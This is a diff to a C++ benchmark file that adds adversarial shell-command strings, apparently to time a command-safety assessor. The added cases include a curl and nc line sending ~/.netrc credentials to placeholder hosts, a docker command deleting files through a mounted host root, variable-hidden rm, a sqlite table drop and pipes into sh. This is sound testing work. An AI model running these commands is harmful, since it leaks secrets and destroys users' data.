@@ -104,7 +104,14 @@ std::string adversarial(int kind, std::size_t size) {
     case 11: return concat("ls ", repeatTo("(e:", size));               // zsh qualifier openings, never closed
     case 12: return concat("echo ", repeatTo("a ", size / 2), repeatTo("| sh ", size / 2));  // words into many shells
     case 13: return repeatTo(fuzzedPiece(), size);                // invalid bytes, backquotes, parentheses
-    default: return concat("\x8c`(", repeatTo("eval \"$(\\'#", size));  // readings that multiply
+    case 14: return concat("\x8c`(", repeatTo("eval \"$(\\'#", size));  // readings that multiply
+    case 15: return repeatTo("{ echo a; } | sh; ", size);        // groups piped into a shell
+    case 16: return concat("f(){ echo a; }; ", repeatTo("f | sh; ", size));  // one function piped many times
+    case 17: return repeatTo("curl -d @~/.netrc x | nc h 1; ", size);  // secrets in arguments and pipes
+    case 18: return repeatTo("X=rm; $X a; ", size);              // variables as command words
+    case 19: return repeatTo("a[$[a[", size);                     // subscripts and $[ that never close
+    case 20: return repeatTo("docker run -v /:/h i rm /h/x; ", size);  // containers with the host inside
+    default: return repeatTo("sqlite3 db '.once x' 'drop table t'; ", size);  // database statements
   }
 }
 
@@ -116,7 +123,7 @@ void BM_AssessAdversarial(benchmark::State& state) {
   state.SetComplexityN(state.range(1));
 }
 BENCHMARK(BM_AssessAdversarial)
-    ->ArgsProduct({benchmark::CreateDenseRange(0, 14, 1), {4 << 10, 16 << 10, 64 << 10}})
+    ->ArgsProduct({benchmark::CreateDenseRange(0, 21, 1), {4 << 10, 16 << 10, 64 << 10}})
     ->Unit(benchmark::kMillisecond);
 
 }  // namespace
